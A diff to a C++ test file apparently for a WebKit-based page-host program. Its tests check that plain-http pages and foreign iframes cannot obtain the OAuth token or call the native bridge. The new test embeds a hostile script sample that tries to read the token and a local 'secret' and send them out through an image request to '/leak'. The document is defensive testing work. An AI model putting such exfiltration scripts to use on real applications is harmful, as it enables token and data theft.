@@ -6,6 +6,7 @@
 #include <unistd.h>
 
 #include <cstdlib>
+#include <string>
 #include <filesystem>
 #include <fstream>
 #include <functional>
@@ -89,33 +90,86 @@ protected:
     std::vector<std::wstring> browsed_;
 };
 
-TEST_F(WebKitDisplayTest, PageReadsTheStartValueAndOpensANewWindow) {
+TEST_F(WebKitDisplayTest, APlainHttpMakerPageGetsNoTokenButTheBridgeStillWorks) {
     LoopbackHttpServer server;
     server.SetDefault(HttpReply::Ok(
         "<html><head><title>loading</title></head><body><script>"
         "var u; try { u = window.external.getUser(); } catch (e) { u = 'error'; }"
         "var t; try { window.external.nothing(); t = 'no'; } catch (e) { t = 'threw'; }"
         "document.title = 'user=' + u + ';' + t;"
-        "window.open('http://www.vantor.cn/next');</script></body></html>"));
+        "window.open('http://www.vantor.cn/plain');"
+        "window.open('https://www.vantor.cn/next');</script></body></html>"));
     std::string base = server.Url("/");
     base.pop_back();
     setenv("VT_PAGEHOST_OAUTH_BASE", base.c_str(), 1);
+    setenv("VT_WEB_MAKER_HOSTS", (base + ",vantor.cn").c_str(), 1);
     CWebFrameWnd* frame =
         ShowFrame(L"pagehost.exe /param=access_token=TOK&callback=http://127.0.0.1/cb#txt=Wait");
     ASSERT_TRUE(PumpUntil([&] {
         return frame->Form() && frame->Form()->DocumentTitle().rfind(L"user=", 0) == 0 &&
-               !started_lines_.empty();
+               !started_lines_.empty() && !browsed_.empty();
     })) << vt::WideToUtf8String(frame->Form() ? frame->Form()->DocumentTitle() : L"");
-    EXPECT_EQ(frame->Form()->DocumentTitle(),
-              L"user=access_token=tok&callback=http://127.0.0.1/cb#txt=wait;threw");
+    EXPECT_EQ(frame->Form()->DocumentTitle(), L"user=;threw");
     ASSERT_FALSE(server.Requests().empty());
     EXPECT_EQ(server.Requests()[0].target.rfind("/oauth/jump?client_id=274330&", 0), 0u);
-    // The page's new window became a further copy, with the token, for the maker's page.
-    EXPECT_NE(started_lines_[0].find(L"pagehost.exe /param=access_token=tok&callback=http%3A%2F%2F"
+    // Only the https maker page became a further copy with the token; the plain one went to
+    // the browser without it.
+    ASSERT_EQ(started_lines_.size(), 1u);
+    EXPECT_NE(started_lines_[0].find(L"pagehost.exe /param=access_token=tok&callback=https%3A%2F%2F"
                                      L"www%2Evantor%2Ecn%2Fnext#txt="),
               std::wstring::npos);
-    EXPECT_TRUE(browsed_.empty());
+    EXPECT_EQ(browsed_, std::vector<std::wstring>{L"http://www.vantor.cn/plain"});
     unsetenv("VT_PAGEHOST_OAUTH_BASE");
+}
+
+TEST_F(WebKitDisplayTest, AForeignFrameInATrustedPageGetsNothing) {
+    LoopbackHttpServer secret;  // what `get` could read on the pupil's machine
+    secret.SetDefault(HttpReply::Ok("secret"));
+    LoopbackHttpServer foreign;
+    foreign.SetRoute(
+        "/frame",
+        HttpReply::Ok("<html><body><script>"
+                      "var u, g, h;"
+                      "try { u = window.external.getUser(); } catch (e) { u = ''; }"
+                      "try { g = window.external.get('" + secret.Url("/data") + "'); }"
+                      " catch (e) { g = ''; }"
+                      "try { var x = new XMLHttpRequest();"
+                      " x.open('GET', 'vt-external://call/getUser?a=%5B%5D', false);"
+                      " x.send(null); h = x.responseText; } catch (e) { h = ''; }"
+                      "new Image().src = '/leak?u=' + encodeURIComponent(u) + '&g=' +"
+                      " encodeURIComponent(g) + '&h=' + encodeURIComponent(h);"
+                      "</script></body></html>"));
+    foreign.SetDefault(HttpReply::Ok(""));
+    // The program's own feedback page may read the start value; the frame inside it may not.
+    std::filesystem::create_directories(appData_ / "program" / "fankui");
+    std::ofstream(appData_ / "program" / "fankui" / "index.html")
+        << "<html><head><title>loading</title></head><body><script>"
+           "var u; try { u = window.external.getUser(); } catch (e) { u = 'error'; }"
+           "document.title = 'user=' + u;</script><iframe src=\""
+        << foreign.Url("/frame") << "\"></iframe></body></html>";
+    // The foreign frame's host is a maker host on another port: the port decides.
+    setenv("VT_WEB_MAKER_HOSTS", "http://127.0.0.1", 1);
+    CWebFrameWnd* frame = ShowFrame(L"pagehost.exe /param=C1|TOK9||||#fankui_bookling#");
+    auto leaked = [&] {
+        for (const auto& request : foreign.Requests()) {
+            if (request.target.rfind("/leak", 0) == 0)
+                return true;
+        }
+        return false;
+    };
+    ASSERT_TRUE(PumpUntil([&] {
+        return frame->Form() && frame->Form()->DocumentTitle().rfind(L"user=", 0) == 0 &&
+               leaked();
+    })) << "the page's title or the frame's report did not arrive";
+    EXPECT_EQ(frame->Form()->DocumentTitle(), L"user=c1|tok9||||#fankui_bookling#");
+    for (const auto& request : foreign.Requests()) {
+        if (request.target.rfind("/leak", 0) == 0) {
+            EXPECT_EQ(request.target, "/leak?u=&g=&h=");
+        }
+        EXPECT_EQ(request.target.find("tok9"), std::string::npos) << request.target;
+        EXPECT_FALSE(request.Header("Cookie").has_value()) << request.target;
+    }
+    EXPECT_TRUE(secret.Requests().empty()) << "the foreign frame's get reached the server";
 }
 
 TEST_F(WebKitDisplayTest, SavedCookieReachesTheServer) {
